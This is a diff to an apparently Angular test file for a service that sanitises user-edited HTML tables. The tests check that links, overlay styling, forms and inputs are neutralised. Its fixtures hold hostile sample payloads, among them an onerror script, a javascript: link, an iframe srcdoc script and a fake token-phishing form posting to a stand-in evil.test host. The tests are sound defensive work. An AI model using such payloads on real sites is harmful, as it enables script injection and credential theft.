@@ -1,5 +1,6 @@
 import { TestBed } from '@angular/core/testing';
 import { DomSanitizer } from '@angular/platform-browser';
+import { externalLinkFrameName } from '@zinnor/app-zinnor';
 import { HtmlTextService } from './html-text.service';
 
 describe('HtmlTextService', () => {
@@ -27,10 +28,23 @@ describe('HtmlTextService', () => {
     expect(container.querySelector('img')?.getAttribute('src')).toBe('./assets/logo_company.svg');
   });
 
-  it('opens every link in a window of its own, without access to this window', () => {
-    const container = render('<a href="https://www.kadmera.example/zinnor" target="_self">site</a>');
-    const link = container.querySelector('a')!;
-    expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
+  it('opens every link under the frame name the host hands only to the OS, without access to this window', () => {
+    const container = render('<a href="https://www.kadmera.example/zinnor" target="_self">site</a><a href="/about">about</a>');
+    const links = [...container.querySelectorAll('a')].map((link) => [link.getAttribute('target'), link.getAttribute('rel')]);
+    expect(links).toEqual([
+      [externalLinkFrameName, 'noopener noreferrer'],
+      [externalLinkFrameName, 'noopener noreferrer'],
+    ]);
+  });
+
+  it('takes the positioning out of inline styles and keeps the rest', () => {
+    const container = render(
+      '<div style="position: fixed; inset: 0; top: 0; left: 0; z-index: 9999; transform: translateY(-50px); margin-top: -300px; color: red; font-weight: bold">over the form</div>' +
+        '<p style="position: absolute">only positioned</p>',
+    );
+    expect(container.querySelector('div')?.getAttribute('style')).toBe('color: red; font-weight: bold;');
+    expect(container.querySelector('p')?.hasAttribute('style')).toBe(false);
+    expect(container.textContent).toBe('over the formonly positioned');
   });
 
   it.each([
@@ -38,6 +52,13 @@ describe('HtmlTextService', () => {
     ['an event attribute', '<img src="x" onerror="window.ran = true">', '[onerror]'],
     ['a script address', '<a href="javascript:window.ran = true">link</a>', '[href^="javascript"]'],
     ['an embedded frame', '<iframe srcdoc="<script>window.ran = true</script>"></iframe>', 'iframe'],
+    ['a form', '<form action="https://evil.test/collect"><p>Organization token</p></form>', 'form'],
+    ['an input', '<input name="token" placeholder="Type your organization token">', 'input'],
+    ['a text area and a button', '<textarea>token</textarea><button>Login</button>', 'textarea, button'],
+    ['a select', '<select><option>SpeechMike</option></select>', 'select'],
+    ['an object or embed', '<object data="https://evil.test/x"></object><embed src="https://evil.test/x">', 'object, embed'],
+    ['a style sheet', '<style>zn-login { display: none }</style><p>text</p>', 'style'],
+    ['the classes and ids of the screens', '<div class="cdk-overlay-container" id="prevent-click-overlay">x</div>', '[class], [id]'],
   ])('drops %s of an edited table', (_case, html, selector) => {
     expect(render(html).querySelector(selector)).toBeNull();
   });
